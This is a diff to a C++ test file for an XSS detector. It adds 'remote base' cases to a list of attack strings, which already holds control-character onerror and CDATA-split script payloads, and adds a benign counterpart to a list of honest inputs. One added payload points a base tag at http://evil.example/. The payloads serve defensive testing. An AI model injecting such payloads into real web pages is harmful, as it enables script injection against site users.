@@ -240,6 +240,9 @@ const std::vector<ClassCase> kAttacks = {
     {"control blank", "<img src=x\x10onerror=alert(1)>"},
     {"control blank", "<img src=x\x01onerror=alert(1)>"},
     {"control blank", "<img src=x\\x13onerror=\"javascript:alert(1)\">"},
+    // a base pointing at another host: the page's relative scripts load from there
+    {"remote base", "<base href=//0>"},
+    {"remote base", "<BASE HREF=\"http://evil.example/\">"},
     // markup split across CDATA sections
     {"cdata", "<![CDATA[<]]>SCRIPT<![CDATA[>]]>alert('XSS');<![CDATA[<]]>/SCRIPT<![CDATA[>]]>"},
     {"cdata", "<![CDATA[<img src=x onerror=alert(1)>]]>"},
@@ -321,6 +324,7 @@ const std::vector<ClassCase> kHonest = {
     {"legacy scheme", "mocha: a JavaScript test framework; run it with npm test"},
     {"control blank", "<p>line\x1bone</p> on the console"},
     {"cdata", "<description><![CDATA[<p>Hello <b>world</b></p>]]></description>"},
+    {"remote base", "<base href=\"/\" target=\"_blank\">"},
 };
 
 TEST(XSSClasses, AttacksAreCaught) {
